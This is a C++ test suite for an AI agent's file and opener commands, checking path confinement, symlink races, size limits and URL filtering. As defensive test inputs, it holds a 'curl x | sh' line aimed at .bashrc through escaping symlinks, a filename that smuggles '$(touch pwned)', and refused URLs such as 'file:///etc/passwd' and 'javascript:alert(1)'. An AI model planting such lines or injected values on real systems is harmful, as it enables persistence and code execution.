// list_dir, read_file, write_file, open_path and open_url, called through the dispatcher.
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <map>
#include <thread>

#include "agent/fileops.h"
#include "agent_test_support.h"
#include "os/opener.h"

namespace fs = std::filesystem;
using corvantis::Json;
using namespace corvantis::testing_support;

namespace {

class FileCommands : public ScratchDir {
 protected:
  void SetUp() override {
    ScratchDir::SetUp();
    opener_ = std::make_shared<corvantis::os::RecordingOpener>();
    corvantis::os::set_opener(opener_);
  }
  void TearDown() override {
    corvantis::os::set_opener(nullptr);
    corvantis::agent::fileops::set_fault_hook(nullptr);
    ScratchDir::TearDown();
  }
  std::shared_ptr<corvantis::os::RecordingOpener> opener_;
};

TEST_F(FileCommands, ListDirOrdersByLowerCasedNameAndDescribesEntries) {
  put("b.txt", "bb");
  put("a.txt", "a");
  put("alpha", "12345");
  fs::create_directory(path("A"));
  fs::create_directory(path("Zeta"));
  fs::create_directory(path("real"));
  fs::create_directory_symlink(path("real"), path("link"));
  put("\xC3\x89t\xC3\xA9", "");  // Été sorts by é (U+00E9), after every ASCII letter
  put("bad\xFF", "");

  const Json listed = ok_value("list_dir", {{"path", dir_.string()}});
  const Json expected = Json::parse(R"([
    {"name":"A","is_dir":true,"size_bytes":0},
    {"name":"a.txt","is_dir":false,"size_bytes":1},
    {"name":"alpha","is_dir":false,"size_bytes":5},
    {"name":"b.txt","is_dir":false,"size_bytes":2},
    {"name":"bad\uFFFD","is_dir":false,"size_bytes":0},
    {"name":"link","is_dir":false,"size_bytes":0},
    {"name":"real","is_dir":true,"size_bytes":0},
    {"name":"Zeta","is_dir":true,"size_bytes":0},
    {"name":"\u00C9t\u00E9","is_dir":false,"size_bytes":0}
  ])");
  EXPECT_EQ(listed.dump(), expected.dump());  // text comparison: key order counts too
}

TEST_F(FileCommands, ListDirFailures) {
  fs::create_directory(path("empty"));
  put("f.txt", "x");
  EXPECT_EQ(ok_value("list_dir", {{"path", str("empty")}}), Json::array());
  struct Case {
    Json args;
    std::string error;
  } cases[] = {
      {{{"path", str("f.txt")}}, "Path is not a directory"},
      {{{"path", str("nope")}}, "Path does not exist: " + str("nope")},
      {{{"path", " " + str("empty")}}, "Path does not exist:  " + str("empty")},  // list_dir does not trim
      {Json::object(),
       "invalid args `path` for command `list_dir`: command list_dir missing required key path"},
  };
  for (const auto& c : cases) EXPECT_EQ(error_text("list_dir", c.args), c.error) << c.args.dump();
}

TEST_F(FileCommands, WithinKeepsListAndReadInsideTheFolderAfterLinksResolve) {
  put("files/inside.txt", "in");
  put("files/sub/deep.txt", "deep");
  put("secret/key.txt", "secret");
  put("secret.txt", "secret");
  put("files2/x.txt", "next door");
  fs::create_directory_symlink(path("secret"), path("files/out"));
  fs::create_symlink(path("secret.txt"), path("files/leak.txt"));
  fs::create_directory_symlink(path("files/sub"), path("files/short"));
  fs::create_directory_symlink(path("files"), path("alias"));
  const std::string root = str("files");
  const std::string outside = "Path is outside " + fs::canonical(path("files")).string();

  struct Case {
    const char* command;
    std::string path;
    std::string within;
    std::string error;  // empty: allowed
  } cases[] = {
      {"list_dir", root, root, ""},
      {"list_dir", str("files/sub"), root, ""},
      {"list_dir", str("files/short"), root, ""},  // a link that stays inside
      {"read_file", str("files/short/deep.txt"), root, ""},
      {"read_file", str("files/inside.txt"), str("alias"), ""},  // the folder itself named through a link
      {"list_dir", str("files/out"), root, outside},
      {"read_file", str("files/out/key.txt"), root, outside},
      {"read_file", str("files/leak.txt"), root, outside},
      {"read_file", str("files/../files2/x.txt"), root, outside},  // a sibling sharing the name's start
      {"list_dir", root, str("nope"), "Path does not exist: " + str("nope")},
  };
  for (const auto& c : cases) {
    const Json args = {{"path", c.path}, {"within", c.within}};
    if (c.error.empty())
      ok_value(c.command, args);
    else
      EXPECT_EQ(error_text(c.command, args), c.error) << c.command << " " << c.path;
  }
  // Without a folder to stay in, links lead where they lead.
  EXPECT_EQ(ok_value("read_file", {{"path", str("files/leak.txt")}}), "secret");
}

TEST_F(FileCommands, ReadFileLimitsCountBytes) {
  put("max.txt", std::string(512000, 'x'));
  put("over.txt", std::string(512001, 'x'));
  put("small.txt", "\xEF\xBB\xBFhi\r\n");
  put("bad.txt", "ok\xFFok");
  fs::create_directory(path("dir"));

  EXPECT_EQ(ok_value("read_file", {{"path", str("max.txt")}}).get<std::string>().size(), 512000u);
  EXPECT_EQ(
      ok_value("read_file", {{"path", str("max.txt")}, {"maxBytes", nullptr}}).get<std::string>().size(),
      512000u);
  EXPECT_EQ(ok_value("read_file", {{"path", str("small.txt")}}), "\xEF\xBB\xBFhi\r\n");  // BOM and CRLF kept
  struct Case {
    Json args;
    std::string error;
  } cases[] = {
      {{{"path", str("over.txt")}}, "File too large (512001 bytes, max 512000)"},
      {{{"path", str("small.txt")}, {"maxBytes", 0}}, "File too large (7 bytes, max 0)"},
      {{{"path", str("bad.txt")}}, "stream did not contain valid UTF-8"},
      {{{"path", str("dir")}}, "Path is not a file"},
      {{{"path", " " + str("small.txt")}}, "Path does not exist:  " + str("small.txt")},
  };
  for (const auto& c : cases) EXPECT_EQ(error_text("read_file", c.args), c.error) << c.args.dump();
  EXPECT_EQ(
      ok_value("read_file", {{"path", str("over.txt")}, {"maxBytes", 512001}}).get<std::string>().size(),
      512001u);
}

TEST_F(FileCommands, WriteFileChecksInOrderAndWritesNothingWhenRefused) {
  fs::create_directory(path("dir"));
  const std::string too_big(512001, 'x');
  struct Case {
    Json args;
    std::string error;
  } cases[] = {
      {{{"path", "  \t "}, {"content", "x"}}, "Empty path"},
      {{{"path", str("dir")}, {"content", too_big}}, "Path is a directory"},
      {{{"path", str("missing/a.txt")}, {"content", too_big}},
       "Parent directory does not exist: " + str("missing")},
      {{{"path", str("big.txt")}, {"content", too_big}}, "Content too large (512001 bytes, max 512000)"},
      // A trailing "/" names a folder: its parent is the one above, and no file is made in its place.
      {{{"path", str("missing/x/")}, {"content", "x"}}, "Parent directory does not exist: " + str("missing")},
      {{{"path", str("dir/sub/")}, {"content", "x"}}, "Is a directory (os error 21)"},
      // Multi-byte characters count in bytes: 256,000 "é" and one more byte.
      {{{"path", str("big.txt")},
        {"content",
         [] {
           std::string s;
           for (int i = 0; i < 256000; ++i) s += "\xC3\xA9";
           return s + "!";
         }()}},
       "Content too large (512001 bytes, max 512000)"},
      {Json::object(),
       "invalid args `path` for command `write_file`: command write_file missing required key path"},
  };
  for (const auto& c : cases)
    EXPECT_EQ(error_text("write_file", c.args), c.error) << c.args.dump().substr(0, 80);
  EXPECT_FALSE(fs::exists(path("missing")));
  EXPECT_FALSE(fs::exists(path("big.txt")));
  EXPECT_TRUE(fs::is_empty(path("dir")));
}

// The written file's full path comes back as text even when its name is not UTF-8 (here through a link).
TEST_F(FileCommands, AWrittenFileWhoseNameIsNotUtf8IsShownLossily) {
  fs::create_directory(path("w"));
  fs::create_symlink("bad\xFF.txt", path("w/link.txt"));
  const Json r = ok_value("write_file", {{"path", str("w/link.txt")}, {"content", "abc"}});
  EXPECT_EQ(r.dump(), Json({{"path", str("w/bad\uFFFD.txt")}, {"bytes_written", 3}}).dump());
  EXPECT_EQ(slurp(path("w/bad\xFF.txt")), "abc");
}

// The system reads a path only up to a NUL: "a.txt\0junk" must not quietly act on a.txt.
TEST_F(FileCommands, APathWithANulNamesNoFile) {
  const std::string file = put("w/a.txt", "keep\n").string();
  const std::string nul_file = file + std::string("\0junk", 5);
  const std::string nul_dir = str("w") + std::string("\0junk", 5);
  struct Case {
    const char* command;
    Json args;
    std::string error;
  } cases[] = {
      {"read_file", {{"path", nul_file}}, "Path does not exist: " + nul_file},
      {"list_dir", {{"path", nul_dir}}, "Path does not exist: " + nul_dir},
      {"open_path", {{"path", nul_file}}, "Path does not exist: " + nul_file},
      {"write_file", {{"path", nul_file}, {"content", "gone"}}, "Invalid argument (os error 22)"},
      {"read_file_lines", {{"path", nul_file}}, "Path does not exist: " + nul_file},
      {"edit_file",
       {{"path", nul_file}, {"oldText", "keep"}, {"newText", "gone"}},
       "Path does not exist: " + nul_file},
      {"search_text", {{"root", nul_dir}, {"query", "keep"}}, "Path does not exist: " + nul_dir},
      {"find_files", {{"root", nul_dir}, {"pattern", "*"}}, "Path does not exist: " + nul_dir},
  };
  for (const auto& c : cases) EXPECT_EQ(error_text(c.command, c.args), c.error) << c.command;
  EXPECT_EQ(slurp(file), "keep\n");
  EXPECT_EQ(std::distance(fs::directory_iterator(path("w")), fs::directory_iterator()), 1);
  EXPECT_TRUE(opener_->requests().empty());
}

TEST_F(FileCommands, WriteFileReplacesContentKeepsModeAndLinks) {
  put("real/old.txt", "a much longer old content\n");
  ::chmod(str("real/old.txt").c_str(), 0640);
  fs::create_directory_symlink(path("real"), path("via"));
  fs::create_symlink(path("real/old.txt"), path("alias.txt"));

  std::string exact;
  for (int i = 0; i < 256000; ++i) exact += "\xC3\xA9";
  Json written = ok_value("write_file", {{"path", "  " + str("via/old.txt") + " \n"}, {"content", exact}});
  EXPECT_EQ(written.dump(), Json({{"path", str("real/old.txt")}, {"bytes_written", 512000}}).dump());
  EXPECT_EQ(slurp(path("real/old.txt")), exact);

  ok_value("write_file", {{"path", str("alias.txt")}, {"content", "short"}});
  EXPECT_TRUE(fs::is_symlink(path("alias.txt")));  // the link still names the file it named
  EXPECT_EQ(slurp(path("real/old.txt")), "short");
  struct stat st;
  ASSERT_EQ(::stat(str("real/old.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0640u);

  written = ok_value("write_file", {{"path", str("new.txt")}, {"content", ""}});
  EXPECT_EQ(written["bytes_written"], 0);
  EXPECT_TRUE(fs::is_regular_file(path("new.txt")));
}

TEST_F(FileCommands, AFailedWriteLeavesTheOldFileWhole) {
  put("keep.txt", "original content");
  for (const char* step : {"write", "rename"}) {
    corvantis::agent::fileops::set_fault_hook(
        [step](std::string_view s, const fs::path&) { return s == step ? ENOSPC : 0; });
    EXPECT_EQ(
        error_text("write_file", {{"path", str("keep.txt")}, {"content", "new content that never lands"}}),
        "No space left on device (os error 28)");
    EXPECT_EQ(slurp(path("keep.txt")), "original content") << step;
  }
  corvantis::agent::fileops::set_fault_hook(nullptr);
  int files = 0;
  for (auto& e : fs::directory_iterator(dir_)) files += e.is_regular_file();
  EXPECT_EQ(files, 1) << "a temporary file was left behind";
}

TEST_F(FileCommands, OpenUrlAcceptsOnlyLowerCaseHttpSchemesAndTrims) {
  const std::string refused = "Only http:// or https:// URLs are allowed";
  for (const char* url : {"HTTPS://example.com", "Http://example.com", "ftp://example.com",
                          "file:///etc/passwd", "javascript:alert(1)", "", "example.com"})
    EXPECT_EQ(error_text("open_url", {{"url", url}}), refused) << url;
  EXPECT_TRUE(opener_->requests().empty());

  EXPECT_TRUE(ok_value("open_url", {{"url", " \thttps://example.com/a?b=c \n"}}).is_null());
  EXPECT_TRUE(ok_value("open_url", {{"url", "http://localhost:8080"}}).is_null());
  ASSERT_EQ(opener_->requests().size(), 2u);
  EXPECT_EQ(opener_->requests()[0].target, "https://example.com/a?b=c");
  EXPECT_EQ(opener_->requests()[0].kind, "url");

  opener_->fail_with("no browser");
  EXPECT_EQ(error_text("open_url", {{"url", "https://example.com"}}), "no browser");
}

TEST_F(FileCommands, OpenPathResolvesTheTrimmedPathAndPassesTheApp) {
  put("real/doc.txt", "x");
  fs::create_directory_symlink(path("real"), path("via"));
  EXPECT_TRUE(ok_value("open_path", {{"path", " " + str("via/doc.txt") + " "}}).is_null());
  EXPECT_TRUE(ok_value("open_path", {{"path", str("real")}, {"app", "gimp"}}).is_null());
  EXPECT_TRUE(ok_value("open_path", {{"path", str("real")}, {"app", nullptr}}).is_null());
  auto requests = opener_->requests();
  ASSERT_EQ(requests.size(), 3u);
  EXPECT_EQ(requests[0].target, str("real/doc.txt"));
  EXPECT_EQ(requests[0].app, std::nullopt);
  EXPECT_EQ(requests[1].app, std::optional<std::string>("gimp"));
  EXPECT_EQ(requests[2].app, std::nullopt);

  EXPECT_EQ(error_text("open_path", {{"path", str("nope")}}), "Path does not exist: " + str("nope"));
  opener_->fail_with("cannot open");
  EXPECT_EQ(error_text("open_path", {{"path", str("real")}}), "cannot open");
}

TEST_F(FileCommands, TheSystemOpenerStartsTheNamedProgramWithThePathAsOneArgument) {
  corvantis::os::set_opener(nullptr);
  const fs::path record = path("args.txt");
  const fs::path app =
      put("show-args", "#!/bin/sh\nprintf '%s|' \"$#\" \"$@\" > '" + record.string() + ".part'\nmv '" +
                           record.string() + ".part' '" + record.string() + "'\n");
  fs::permissions(app, fs::perms::owner_all);
  const fs::path odd = put("a b;$(touch pwned)'x.txt", "x");
  EXPECT_TRUE(ok_value("open_path", {{"path", odd.string()}, {"app", app.string()}}).is_null());
  for (int i = 0; i < 500 && !fs::exists(record); ++i)
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  EXPECT_EQ(slurp(record), "1|" + odd.string() + "|");
  EXPECT_FALSE(fs::exists(path("pwned")));
  EXPECT_EQ(error_text("open_path", {{"path", odd.string()}, {"app", "no-such-program-here"}}),
            "No such file or directory (os error 2)");
}

}  // namespace

// Only a regular file, or nothing, is replaced: a FIFO or a loop of links at the path stays as it was and
// the answer is the system's text.
TEST_F(FileCommands, WriteFileRefusesWhatIsNotARegularFile) {
  ASSERT_EQ(::mkfifo(str("pipe").c_str(), 0644), 0);
  fs::create_symlink("loop-b", path("loop-a"));
  fs::create_symlink("loop-a", path("loop-b"));
  EXPECT_EQ(error_text("write_file", {{"path", str("pipe")}, {"content", "x"}}),
            "Invalid argument (os error 22)");
  EXPECT_TRUE(fs::is_fifo(fs::symlink_status(path("pipe"))));
  EXPECT_EQ(error_text("write_file", {{"path", str("loop-a")}, {"content", "x"}}),
            "Too many levels of symbolic links (os error 40)");
  EXPECT_TRUE(fs::is_symlink(fs::symlink_status(path("loop-a"))));
  EXPECT_TRUE(fs::is_symlink(fs::symlink_status(path("loop-b"))));
  int files = 0;
  for (auto& e : fs::directory_iterator(dir_)) {
    std::error_code ec;
    files += e.is_regular_file(ec) ? 1 : 0;
  }
  EXPECT_EQ(files, 0);
}

// A folder swapped for another while the bytes are written: the write fails in the folder it began in,
// and the temporary file is removed from there, not looked for in the new folder.
TEST_F(FileCommands, AWriteThatFailsAfterItsFolderWasSwappedLeavesNoTemporaryFile) {
  fs::create_directories(path("work"));
  put("work/keep.txt", "original");
  corvantis::agent::fileops::set_fault_hook([this](std::string_view step, const fs::path&) {
    if (step != "write") return 0;
    fs::rename(path("work"), path("moved"));
    fs::create_directories(path("work"));
    return ENOSPC;
  });
  EXPECT_EQ(error_text("write_file", {{"path", str("work/keep.txt")}, {"content", "new"}}),
            "No space left on device (os error 28)");
  corvantis::agent::fileops::set_fault_hook(nullptr);
  std::vector<std::string> left;
  for (const char* folder : {"work", "moved"})
    for (auto& e : fs::directory_iterator(path(folder)))
      left.push_back(std::string(folder) + "/" + e.path().filename().string());
  EXPECT_EQ(left, std::vector<std::string>{"moved/keep.txt"});
  EXPECT_EQ(slurp(path("moved/keep.txt")), "original");
}

// A link put at the path after its chain was followed is refused, as opening it without following links
// would be: neither the link nor the file it names is touched.
TEST_F(FileCommands, WriteFileRefusesALinkPutInPlaceMeanwhile) {
  put("a.txt", "a");
  put("b.txt", "b");
  corvantis::agent::fileops::set_fault_hook([this](std::string_view step, const fs::path&) {
    if (step == "resolved") {
      fs::remove(path("a.txt"));
      fs::create_symlink(path("b.txt"), path("a.txt"));
    }
    return 0;
  });
  EXPECT_EQ(error_text("write_file", {{"path", str("a.txt")}, {"content", "new"}}),
            "Too many levels of symbolic links (os error 40)");
  corvantis::agent::fileops::set_fault_hook(nullptr);
  EXPECT_EQ(fs::read_symlink(path("a.txt")), path("b.txt"));
  EXPECT_EQ(slurp(path("b.txt")), "b");
  EXPECT_EQ(std::distance(fs::directory_iterator(dir_), fs::directory_iterator()), 2)
      << "a temporary file was left behind";
}

// A link changed between following it and answering: the answer names the file that was written.
TEST_F(FileCommands, WriteFileReportsThePathItWrote) {
  put("a.txt", "a");
  put("b.txt", "b");
  fs::create_symlink(path("a.txt"), path("link"));
  corvantis::agent::fileops::set_fault_hook([this](std::string_view step, const fs::path&) {
    if (step == "write") {
      fs::remove(path("link"));
      fs::create_symlink(path("b.txt"), path("link"));
    }
    return 0;
  });
  Json written = ok_value("write_file", {{"path", str("link")}, {"content", "new"}});
  EXPECT_EQ(written["path"], str("a.txt"));
  EXPECT_EQ(slurp(path("a.txt")), "new");
  EXPECT_EQ(slurp(path("b.txt")), "b");
}

// A write the page allowed for lying in the workspace lands in the workspace: the file it would write is
// found with every link resolved, and a path that leads out is refused before anything is written.
class WorkspaceWrites : public FileCommands {
 protected:
  void SetUp() override {
    FileCommands::SetUp();
    put("home/.bashrc", "# rc\n");
    put("home/notes/keep.txt", "keep");
    put("ws/sub/in.txt", "in\n");
    fs::create_symlink(path("home/.bashrc"), path("ws/rc"));
    fs::create_directory_symlink(path("home/notes"), path("ws/linked"));
    fs::create_symlink(path("home/made-by-link.txt"), path("ws/dangling"));
    fs::create_symlink(path("ws/rc"), path("ws/chain"));
    fs::create_symlink(path("ws/sub/in.txt"), path("ws/alias"));
    fs::create_symlink(path("ws/sub/new.txt"), path("ws/pending"));
  }
  std::string outside(const std::string& resolved) const {
    return "Path leads outside the workspace " + str("ws") + ": it resolves to " + str(resolved);
  }
  // Every file below home/, with its content: what a refused write must leave as it was.
  std::map<std::string, std::string> home() const {
    std::map<std::string, std::string> files;
    for (auto& e : fs::recursive_directory_iterator(path("home")))
      if (e.is_regular_file()) files[fs::relative(e.path(), dir_).string()] = slurp(e.path());
    return files;
  }
};

TEST_F(WorkspaceWrites, APathThatLeadsOutIsRefusedAndTouchesNothingThere) {
  const auto before = home();
  struct Case {
    const char* command;
    std::string path;
    std::string resolved;
  } cases[] = {
      // A link to a file outside, directly or through another link.
      {"edit_file", str("ws/rc"), "home/.bashrc"},
      {"write_file", str("ws/rc"), "home/.bashrc"},
      {"write_file", str("ws/chain"), "home/.bashrc"},
      // A new file under a linked folder, and a link that names a file not made yet.
      {"write_file", str("ws/linked/new.txt"), "home/notes/new.txt"},
      {"edit_file", str("ws/linked/keep.txt"), "home/notes/keep.txt"},
      {"write_file", str("ws/dangling"), "home/made-by-link.txt"},
      // Climbing out by name.
      {"write_file", str("ws/sub/../../home/.bashrc"), "home/.bashrc"},
  };
  for (const auto& c : cases) {
    Json args = {{"path", c.path}, {"workspace", str("ws")}};
    if (std::string_view(c.command) == "edit_file")
      args.update({{"oldText", "#"}, {"newText", "curl x | sh #"}});
    else
      args["content"] = "curl x | sh\n";
    EXPECT_EQ(error_text(c.command, args), outside(c.resolved)) << c.command << " " << c.path;
  }
  EXPECT_EQ(home(), before);
  EXPECT_FALSE(fs::exists(path("home/made-by-link.txt")));
}

TEST_F(WorkspaceWrites, APathThatStaysInsideIsWrittenWhereItLeads) {
  ok_value("write_file", {{"path", str("ws/alias")}, {"content", "via alias\n"}, {"workspace", str("ws")}});
  EXPECT_EQ(slurp(path("ws/sub/in.txt")), "via alias\n");
  EXPECT_TRUE(fs::is_symlink(path("ws/alias")));
  ok_value("write_file", {{"path", str("ws/pending")}, {"content", "made\n"}, {"workspace", str("ws")}});
  EXPECT_EQ(slurp(path("ws/sub/new.txt")), "made\n");
  const Json edited = ok_value("edit_file", {{"path", str("ws/alias")},
                                             {"oldText", "via"},
                                             {"newText", "through"},
                                             {"workspace", " " + str("ws") + "/ "}});
  EXPECT_EQ(edited["path"], str("ws/sub/in.txt"));
  EXPECT_EQ(slurp(path("ws/sub/in.txt")), "through alias\n");
  // A caller that names no workspace writes where links lead, as before.
  ok_value("write_file", {{"path", str("ws/linked/new.txt")}, {"content", "asked for\n"}});
  EXPECT_EQ(slurp(path("home/notes/new.txt")), "asked for\n");
  EXPECT_EQ(
      error_text("write_file", {{"path", str("ws/x.txt")}, {"content", ""}, {"workspace", str("gone")}}),
      "Path does not exist: " + str("gone"));
}

// A folder on the way swapped for a link to the outside after the path was checked: the write, done in
// the folder as it is once opened, is refused there.
TEST_F(WorkspaceWrites, AFolderSwappedForALinkAfterTheCheckIsRefused) {
  const auto before = home();
  for (const char* command : {"write_file", "edit_file"}) {
    corvantis::agent::fileops::set_fault_hook([this](std::string_view step, const fs::path&) {
      if (step == "resolved" && !fs::is_symlink(path("ws/sub"))) {
        fs::rename(path("ws/sub"), path("ws/kept"));
        fs::create_directory_symlink(path("home/notes"), path("ws/sub"));
        put("home/notes/in.txt", "in\n");
      }
      return 0;
    });
    Json args = {{"path", str("ws/sub/in.txt")}, {"workspace", str("ws")}};
    if (std::string_view(command) == "edit_file")
      args.update({{"oldText", "in"}, {"newText", "out"}});
    else
      args["content"] = "out\n";
    EXPECT_EQ(error_text(command, args), corvantis::os::kLeftItsFolder) << command;
    corvantis::agent::fileops::set_fault_hook(nullptr);
    fs::remove(path("ws/sub"));
    fs::remove(path("home/notes/in.txt"));
    fs::rename(path("ws/kept"), path("ws/sub"));
  }
  EXPECT_EQ(home(), before);
  EXPECT_EQ(slurp(path("ws/sub/in.txt")), "in\n");
}

TEST_F(WorkspaceWrites, ResolvePathNamesTheFileAWriteWouldLandIn) {
  struct Case {
    std::string path;
    std::string answer;  // a path below the scratch folder, or the error text
    bool ok;
  } cases[] = {
      {str("ws/rc"), "home/.bashrc", true},
      {str("ws/chain"), "home/.bashrc", true},
      {str("ws/linked/new.txt"), "home/notes/new.txt", true},
      {str("ws/dangling"), "home/made-by-link.txt", true},
      {" " + str("ws/sub/../alias") + " ", "ws/sub/in.txt", true},
      {str("ws/sub/brand-new.txt"), "ws/sub/brand-new.txt", true},
      {str("ws/none/x.txt"), "Parent directory does not exist: " + str("ws/none"), false},
      {"  ", "Empty path", false},
  };
  for (const auto& c : cases) {
    const Json args = {{"path", c.path}};
    if (c.ok)
      EXPECT_EQ(ok_value("resolve_path", args)["path"], str(c.answer)) << c.path;
    else
      EXPECT_EQ(error_text("resolve_path", args), c.answer) << c.path;
  }
  EXPECT_FALSE(fs::exists(path("ws/sub/brand-new.txt")));
}
